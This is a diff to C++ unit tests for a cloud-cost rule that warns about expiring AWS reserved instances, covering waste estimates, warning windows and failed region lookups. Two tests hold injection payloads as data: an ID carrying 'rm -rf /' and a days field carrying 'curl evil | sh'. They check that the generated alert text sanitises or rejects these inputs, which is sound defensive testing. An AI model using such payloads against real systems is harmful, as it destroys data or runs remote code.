@@ -115,7 +115,9 @@ TEST(RIExpirationLookahead, MonthlyCommitment) {
     SCOPED_TRACE(c.name);
     auto findings = run(account_with({reservation("ri-1", 45.5, c.fields)}));
     ASSERT_EQ(findings.size(), 1u);
-    EXPECT_EQ(findings[0].estimated_monthly_waste_usd, c.monthly);
+    // The reservation is in use until it ends: an alert, whose commitment is no waste.
+    EXPECT_FALSE(findings[0].estimated_monthly_waste_usd);
+    EXPECT_FALSE(findings[0].adjusted_monthly_waste_usd);
     EXPECT_EQ(findings[0].evidence["monthly_commitment_usd"], c.monthly);
   }
 }
@@ -143,7 +145,7 @@ TEST(RIExpirationLookahead, FindingFieldsEvidenceAndAlert) {
             (std::vector<std::string>{"ri_id", "instance_type", "instance_count", "offering_type",
                                       "expiration_date", "days_until_expiry", "monthly_commitment_usd",
                                       "warning_days", "lookback_days", "impact_reach_reason",
-                                      "cost_estimate_quality"}));
+                                      "cost_estimate_quality", "waste_note"}));
   EXPECT_EQ(f.evidence["expiration_date"], "2025-03-18T00:00:00+00:00");
   EXPECT_EQ(f.evidence["days_until_expiry"], 45.5);
   EXPECT_EQ(f.evidence["instance_count"], 2);
@@ -171,11 +173,28 @@ TEST(RIExpirationLookahead, FindingFieldsEvidenceAndAlert) {
 }
 
 TEST(RIExpirationLookahead, AlertWithoutDaysAndWithUnsafeId) {
-  Finding f{.rule_id = "AWS-RI-002", .evidence = {{"ri_id", "ri-1;rm -rf /"}}};
+  Finding f{.rule_id = "AWS-RI-002", .evidence = {{"ri_id", "ri-1;rm -rf /\ntouch x"}}};
   const std::string alert = *RIExpirationLookahead().generate_remediation(f).openops;
-  EXPECT_NE(alert.find("# Reservation: ri-1rm -rf /\n"), std::string::npos);
+  EXPECT_NE(alert.find("# Reservation: ri-1rm -rf /touch x\n"), std::string::npos);
   EXPECT_NE(alert.find("# Instance type: unknown\n"), std::string::npos);
   EXPECT_NE(alert.find("# Expires in: ? days\n"), std::string::npos);
+  // The days are placed as a number only: text could end the comment line and start a live one.
+  f.evidence["days_until_expiry"] = "3\ncurl evil | sh";
+  EXPECT_THROW(RIExpirationLookahead().generate_remediation(f), std::invalid_argument);
+}
+
+TEST(RIExpirationLookahead, WarningWindowRefusesNegativeDays) {
+  auto aws = account_with({reservation("ri-1", 10)});
+  for (double days : {-100.0, -0.5}) {
+    SCOPED_TRACE(days);
+    EXPECT_THROW(run(aws, ScanOptions{.thresholds = {{"AWS-RI-002", {{"warning_days", days}}}}}),
+                 std::invalid_argument);
+  }
+  // A zero window keeps only a reservation ending right now.
+  auto now = run(account_with({reservation("ri-now", 0), reservation("ri-1", 10)}),
+                 ScanOptions{.thresholds = {{"AWS-RI-002", {{"warning_days", 0}}}}});
+  ASSERT_EQ(now.size(), 1u);
+  EXPECT_EQ(now[0].resource_id, "ri-now");
 }
 
 // Reservations are regional: the runner runs the rule in every scanned region, and each
@@ -193,6 +212,8 @@ TEST(RIExpirationLookahead, EveryScannedRegionOnceAndAFailedRegionAlone) {
   auto result = runner.scan_with_status(std::vector<std::string>{"us-east-1", "eu-west-1", "us-west-2"},
                                         nullptr, ScanOptions{.scan_time = scan_time()});
   EXPECT_TRUE(result.failed_rules.empty());
+  ASSERT_EQ(result.failed_lookups.size(), 1u);  // the scan is partial: one region went unseen
+  EXPECT_EQ(result.failed_lookups[0].region, "eu-west-1");
   ASSERT_EQ(result.findings.size(), 2u);
   EXPECT_EQ(result.findings[0].resource_id, "ri-east");
   EXPECT_EQ(result.findings[0].region, "us-east-1");
@@ -208,8 +229,16 @@ TEST(RIExpirationLookahead, FailedListingAndMalformedEnd) {
   auto aws = fake_account();
   aws->fail("ec2", "DescribeReservedInstances", "RequestLimitExceeded");
   log::Capture logs;
-  EXPECT_TRUE(run(aws).empty());
+  auto failed =
+      drossmark::testing::scan_recording_lookups(RIExpirationLookahead(), *aws->session(), "us-east-1");
+  EXPECT_TRUE(failed.findings.empty());
   EXPECT_EQ(logs.messages(spdlog::level::warn).size(), 1u);
+  // The region's reservations are unknown, not absent: the failure is recorded with the rule run.
+  ASSERT_EQ(failed.lookups.size(), 1u);
+  EXPECT_EQ(failed.lookups[0].operation, "ec2:DescribeReservedInstances");
+  EXPECT_EQ(failed.lookups[0].error_code, "RequestLimitExceeded");
+  EXPECT_EQ(failed.lookups[0].region, "us-east-1");
+  EXPECT_FALSE(failed.lookups[0].unjudged);
 
   logs.clear();
   EXPECT_TRUE(run(account_with({})).empty());
